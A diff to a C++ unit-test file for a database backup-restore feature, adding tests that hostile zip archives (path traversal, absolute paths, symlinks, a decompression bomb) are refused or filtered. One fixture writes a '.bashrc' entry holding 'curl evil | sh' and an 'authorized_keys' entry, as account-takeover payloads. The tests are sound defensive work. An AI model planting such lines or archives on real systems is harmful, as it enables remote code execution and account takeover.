@@ -5,8 +5,10 @@
 #include <stdexcept>
 
 #include "RestauraArquivoBackup.h"
+#include "archive/MakeZip.h"
 #include "backup/UnitBackup.Data.h"
 #include "platform/ProcessRunner.h"
+#include "runtime/Folders.h"
 #include "runtime/Log.h"
 #include "session/db/TConnection.h"
 #include "support/DatabaseSnapshot.h"
@@ -26,6 +28,10 @@ class RestauraBackupTest : public SessionFixture {
   void SetUp() override {
     ASSERT_TRUE(Session.SessionStart()) << Log();
     ParametrosBackup(Session);
+    // The restores write below the Base folder or these: the test's folder and the one of
+    // the session's own database.
+    Session.Parametros().GravaParametro(
+        "BackupRestauraPastas", Destino.Path() + "; " + fs::path(Dados.Path()).parent_path().string());
   }
 
   void Mark() { FMark = Log().size(); }
@@ -207,12 +213,13 @@ TEST_F(RestauraBackupTest, AFailedRestorePutsTheLiveDatabaseBackAndKeepsTheDump)
                          {"the restored database does not open", quebrado}};
   for (const Falha& caso : casos) {
     SCOPED_TRACE(caso.caso);
-    TempFolder pasta;
-    const std::string vivo = pasta.Path() + "LOJA.FDB";
+    const std::string pasta = Destino.Path() + caso.caso + "/";
+    fs::create_directories(pasta);
+    const std::string vivo = pasta + "LOJA.FDB";
     fs::copy_file(Dados.Path(), vivo);
     const auto dados = DatabaseSnapshot(vivo);
     const std::string bytes = ReadFileText(vivo);
-    const std::string ruim = pasta.Path() + "RUIM.FBK";
+    const std::string ruim = pasta + "RUIM.FBK";
     WriteFileText(ruim, "isto não é um dump do gbak");
     ParametrosBackup(Session, caso.gbak);
     Mark();
@@ -224,12 +231,12 @@ TEST_F(RestauraBackupTest, AFailedRestorePutsTheLiveDatabaseBackAndKeepsTheDump)
     EXPECT_NE(std::search(lines.begin(), lines.end(), esperado.begin(), esperado.end()), lines.end()) << Log();
     EXPECT_TRUE(ReadFileText(vivo) == bytes) << "the live file is as it was";
     EXPECT_EQ(DatabaseSnapshot(vivo), dados) << "the live database opens";
-    EXPECT_EQ(FolderContent(pasta.Path()), (Lines{"LOJA.FDB", "RUIM.FBK"})) << "no .old, the dump kept";
+    EXPECT_EQ(FolderContent(pasta), (Lines{"LOJA.FDB", "RUIM.FBK"})) << "no .old, the dump kept";
 
     ParametrosBackup(Session);
     const auto original = DatabaseSnapshot(Dados.Path());
-    ASSERT_TRUE(RestauraDump(Dump(pasta.Path() + "BOM.FBK"), vivo)) << Log();
-    EXPECT_EQ(FolderContent(pasta.Path()), (Lines{"LOJA.FDB", "RUIM.FBK"}));
+    ASSERT_TRUE(RestauraDump(Dump(pasta + "BOM.FBK"), vivo)) << Log();
+    EXPECT_EQ(FolderContent(pasta), (Lines{"LOJA.FDB", "RUIM.FBK"}));
     EXPECT_EQ(DatabaseSnapshot(vivo), original);
   }
 }
@@ -286,7 +293,7 @@ TEST_F(RestauraBackupTest, AnArchiveThatWouldOverwriteADatabaseInTheFolderIsNotU
   EXPECT_EQ(ReadFileText(local + "DADOS.FDB"), antes);
 }
 
-TEST_F(RestauraBackupTest, AnArchiveWithAnEntryOutsideTheFolderIsRefusedWhole) {
+TEST_F(RestauraBackupTest, AnArchiveWithOnlyAnEntryOutsideTheFolderUnpacksNothing) {
   const std::string fora = Destino.Path() + "fora/";
   fs::create_directories(fora + "x");
   WriteFileText(fora + "escapa.txt", "fora");
@@ -296,10 +303,75 @@ TEST_F(RestauraBackupTest, AnArchiveWithAnEntryOutsideTheFolderIsRefusedWhole) {
   ASSERT_TRUE(RunProcess(request).Succeeded());
   const std::string local = Destino.Path() + "Base/";
   fs::remove(fora + "escapa.txt");
+  Mark();
 
-  EXPECT_THROW(RestauraZip(zip, local, false, false), std::runtime_error);
+  EXPECT_FALSE(RestauraZip(zip, local, false, false));
+  EXPECT_TRUE(Logged("-Entrada ignorada no arquivo ZIP = ../escapa.txt;")) << Log();
+  EXPECT_TRUE(Logged("-Não foi possível descompactar o arquivo ZIP. " + zip + ";")) << Log();
   EXPECT_FALSE(fs::exists(Destino.Path() + "escapa.txt"));
   EXPECT_TRUE(FolderContent(local).empty());
+}
+
+// A hostile archive: names that reach outside, files that would take over an account,
+// a link; only the dump leaves it, readable by the service alone.
+TEST_F(RestauraBackupTest, OnlyTheDumpsLeaveAnArchiveAndNothingLandsOutsideTheFolder) {
+  const std::string fora = Destino.Path() + "fora.txt";
+  const std::string zip = Destino.Path() + "hostil.zip";
+  MakeZip(zip, {{".bashrc", "curl evil | sh"},
+                {"authorized_keys", "ssh-rsa AAAA"},
+                {"../fora.txt", "x"},
+                {fora, "x"},
+                {"link", "..", S_IFLNK | 0777},
+                {"DADOS.FBK", "dump", S_IFREG | 0755}});
+  const std::string local = Destino.Path() + "Base/";
+  Mark();
+
+  EXPECT_TRUE(RestauraZip(zip, local, false, false)) << Log();
+
+  for (const std::string nome : {".bashrc", "authorized_keys", "../fora.txt", fora.c_str(), "link"})
+    EXPECT_TRUE(Logged("-Entrada ignorada no arquivo ZIP = " + nome + ";")) << nome;
+  EXPECT_TRUE(Logged("-Arquivo extraído = DADOS.FBK;"));
+  EXPECT_EQ(FolderContent(local), (Lines{"DADOS.FBK"}));
+  EXPECT_EQ(fs::status(local + "DADOS.FBK").permissions(), fs::perms::owner_read | fs::perms::owner_write);
+  EXPECT_EQ(FolderContent(Destino.Path()), (Lines{"Base", "hostil.zip"}));
+}
+
+TEST_F(RestauraBackupTest, AnArchiveThatInflatesPastTheLimitStopsAndLeavesNothing) {
+  Session.Parametros().GravaParametro("BackupRestauraLimiteMB", 1);
+  const std::string zip = Destino.Path() + "bomba.zip";
+  MakeZip(zip, {{"DADOS.FBK", std::string(2 * 1024 * 1024, '\0')}});
+  ASSERT_LT(fs::file_size(zip), 10u * 1024);
+  const std::string local = Destino.Path() + "Base/";
+
+  EXPECT_THROW(RestauraZip(zip, local, true, false), std::runtime_error);
+  EXPECT_TRUE(FolderContent(local).empty());
+}
+
+// Targets outside the Base folder and the configured folders, also by ".." or through a
+// link, are refused before anything is written.
+TEST_F(RestauraBackupTest, TargetsOutsideTheAllowedFoldersAreRefused) {
+  const std::string fbk = Dump(Destino.Path() + "DADOS.FBK");
+  const ArquivoBackup arquivo = FazBackup(Session, Dados, false);
+  ASSERT_FALSE(arquivo.Path.empty()) << Log();
+  TempFolder outra;
+  fs::create_directory_symlink(outra.Path(), Destino.Path() + "atalho");
+  const std::string escapa = Destino.Path() + "../" + fs::path(outra.Path()).parent_path().filename().string() + "/";
+  for (const std::string& pasta : {outra.Path(), escapa, Destino.Path() + "atalho/", Destino.Path() + "novo/../../"}) {
+    SCOPED_TRACE(pasta);
+    Mark();
+    EXPECT_FALSE(RestauraDump(fbk, pasta + "sub/DADOS.FDB"));
+    EXPECT_TRUE(Logged("-Arquivo FDB fora das pastas permitidas, restauração recusada;")) << Log();
+    EXPECT_FALSE(RestauraZip(arquivo.Path, pasta + "sub/", true, false));
+    EXPECT_TRUE(Logged("-Diretório FDB fora das pastas permitidas, restauração recusada;")) << Log();
+    EXPECT_TRUE(FolderContent(outra.Path()).empty());
+    EXPECT_FALSE(fs::exists(Destino.Path() + "novo"));
+    EXPECT_TRUE(fs::exists(fbk));
+  }
+
+  // The Base folder itself needs no configuration.
+  Session.Parametros().GravaParametro("BackupRestauraPastas", "");
+  ASSERT_TRUE(RestauraDump(fbk, PastaBase() + "LOJA.FDB")) << Log();
+  EXPECT_EQ(FolderContent(PastaBase()), (Lines{"LOJA.FDB"}));
 }
 
 TEST_F(RestauraBackupTest, MissingInputsFailWithTheirLines) {
